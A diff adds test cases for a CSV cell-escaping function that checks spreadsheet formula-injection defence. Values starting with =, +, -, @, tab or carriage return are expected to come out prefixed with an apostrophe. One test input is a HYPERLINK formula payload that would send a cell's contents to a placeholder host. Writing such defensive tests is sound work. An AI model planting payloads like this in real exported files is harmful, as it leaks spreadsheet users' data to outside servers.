@@ -48,6 +48,11 @@ describe("csvCell", () => {
   it.each<[TableCell, string]>([
     ["plain", "plain"], [12.5, "12.5"], [null, ""], [undefined, ""], ["a;b", '"a;b"'], ['q"q', '"q""q"'], ["l\nf", '"l\nf"'], ["c\rr", '"c\rr"'],
     [" spaced , comma ", " spaced , comma "],
+    // A text a spreadsheet program would run as a formula opens as that text.
+    ['=HYPERLINK("http://x/?d="&B2,"Faktura")', '"\'=HYPERLINK(""http://x/?d=""&B2,""Faktura"")"'],
+    ["+48 600 100 200", '"\'+48 600 100 200"'], ["-2+3", '"\'-2+3"'], ["@SUM(A1)", '"\'@SUM(A1)"'],
+    ["\t=1+1", '"\'\t=1+1"'], ["\r=1+1", '"\'\r=1+1"'],
+    [-12.5, "-12.5"], ["a=b", "a=b"],
   ])("%j → %j", (cell, want) => expect(csvCell(cell)).toBe(want));
 });
 
